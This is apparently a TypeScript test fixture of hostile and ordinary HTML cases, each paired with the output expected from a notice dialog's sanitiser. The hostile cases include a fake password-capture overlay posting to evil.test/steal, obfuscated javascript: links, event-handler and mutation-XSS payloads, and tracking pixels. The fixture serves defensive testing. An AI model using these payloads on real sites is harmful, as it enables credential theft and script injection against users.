/**
 * Server HTML and what the sanitiser must leave of it, for the unit tests and for the browser suite,
 * which runs the same cases through the notice dialog on the browser's own parser. `own` is the
 * page's origin, from which pictures are kept. The last hostile case leaves its elements open, as an
 * attacker would.
 */
export type HtmlCase = [name: string, html: string, clean: string]

export function hostileHtml(own: string): HtmlCase[] {
  return [
    [
      'a fixed "session expired" overlay with a password form',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="el-overlay">' +
        '<h2>Session expired</h2><form action="https://evil.test/steal" method="post">' +
        '<label>Password <input type="password" name="pw"></label><button>Sign in</button></form></div>',
      '<div><h2>Session expired</h2>Password </div>',
    ],
    [
      'a global style sheet',
      '<style>@import url(https://evil.test/x.css); .layout-navbars-breadcrumb-user{display:none}</style><p>hi</p>',
      '<p>hi</p>',
    ],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.test/x.css"><p>hi</p>', '<p>hi</p>'],
    ['a script element', '<p>Hello</p><script>window.__ran = 1</script>', '<p>Hello</p>'],
    ['an error handler on a picture', `<img src="${own}/img/a.png" onerror="window.__ran = 2">`, `<img src="${own}/img/a.png">`],
    ['handlers on a container', '<div onclick="alert(1)" onmouseover="alert(2)">text</div>', '<div>text</div>'],
    ['a picture from an outside host', '<p>read</p><img src="https://tracker.evil.test/pixel.gif">', '<p>read</p>'],
    ['a protocol-relative picture', '<img src="//tracker.evil.test/p.gif">', ''],
    ['a picture as a data address', '<img src="data:image/png;base64,iVBORw0KGgo=">', ''],
    ['a source set', `<img src="${own}/a.png" srcset="https://evil.test/a.png 2x" sizes="10px">`, `<img src="${own}/a.png">`],
    ['a script in an svg', '<svg><script>alert(1)</script></svg>', ''],
    ['an svg with a load handler', '<svg onload="alert(1)"><foreignObject><p>x</p></foreignObject></svg>', ''],
    ['math around a link', '<math href="javascript:alert(1)"><mi>x</mi></math>y', 'y'],
    ['a script address in a link', '<a href="javascript:window.__ran=3">open</a>', '<a>open</a>'],
    ['a script address in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['an entity-encoded script address', '<a href="&#106;ava&#x73;cript&colon;alert(1)">x</a>', '<a>x</a>'],
    ['a script address broken by a tab and a newline', '<a href="java&#9;scr&#10;ipt:alert(1)">x</a>', '<a>x</a>'],
    ['a script address behind spaces', '<a href="  javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a data address in a link', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>', '<a>x</a>'],
    ['a vbscript address', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
    [
      'a base address',
      '<base href="https://evil.test/"><a href="https://tarnwick.test/">x</a>',
      '<a href="https://tarnwick.test/" target="_blank" rel="noopener noreferrer">x</a>',
    ],
    ['an inline frame', '<iframe src="https://evil.test/"></iframe>ok', 'ok'],
    ['an object and an embed', '<object data="https://evil.test/x"></object><embed src="https://evil.test/y">ok', 'ok'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">ok', 'ok'],
    ['a template', '<template><img src=x onerror=alert(1)></template>ok', 'ok'],
    ['a noscript that hides markup', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>ok', 'ok'],
    ['ids and names that could shadow page globals', '<p id="app" name="cookie">x</p>', '<p>x</p>'],
    [
      'a link that asks for the top window and a handle back',
      '<a href="https://tarnwick.test/" target="_top" rel="opener">x</a>',
      '<a href="https://tarnwick.test/" target="_blank" rel="noopener noreferrer">x</a>',
    ],
    ['a comment', '<p>a<!-- <img src=x onerror=alert(1)> -->b</p>', '<p>ab</p>'],
    ['a math trick', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
  ]
}

export function ordinaryHtml(own: string): HtmlCase[] {
  return [
    [
      'headings, emphasis, a list and a link',
      '<h3>Maintenance</h3><p><strong>Saturday</strong>, <em>02:00</em> <a href="https://tarnwick.test/x">details</a></p><ul><li>one</li><li>two</li></ul>',
      '<h3>Maintenance</h3><p><strong>Saturday</strong>, <em>02:00</em> <a href="https://tarnwick.test/x" target="_blank" rel="noopener noreferrer">details</a></p><ul><li>one</li><li>two</li></ul>',
    ],
    [
      'a table with merged cells',
      '<table><thead><tr><th colspan="2">Hours</th></tr></thead><tbody><tr><td>Mon</td><td rowspan="2" align="center">24h</td></tr></tbody></table>',
      '<table><thead><tr><th colspan="2">Hours</th></tr></thead><tbody><tr><td>Mon</td><td rowspan="2" align="center">24h</td></tr></tbody></table>',
    ],
    [
      'a mail link',
      '<a href="mailto:support@tarnwick.test">mail us</a>',
      '<a href="mailto:support@tarnwick.test" target="_blank" rel="noopener noreferrer">mail us</a>',
    ],
    [
      'line breaks, spans and a rule',
      '<div>one<br>two<hr><span title="t">three</span></div>',
      '<div>one<br>two<hr><span title="t">three</span></div>',
    ],
    ["an editor's font tag, whose text stays", '<p><font color="red">Notice</font> text</p>', '<p>Notice text</p>'],
    ['text that looks like markup', '<p>1 &lt; 2 &amp; &lt;script&gt;</p>', '<p>1 &lt; 2 &amp; &lt;script&gt;</p>'],
    [
      'a picture of the portal itself',
      '<img src="/img/notice.png" alt="banner" width="300">',
      `<img alt="banner" width="300" src="${own}/img/notice.png">`,
    ],
  ]
}
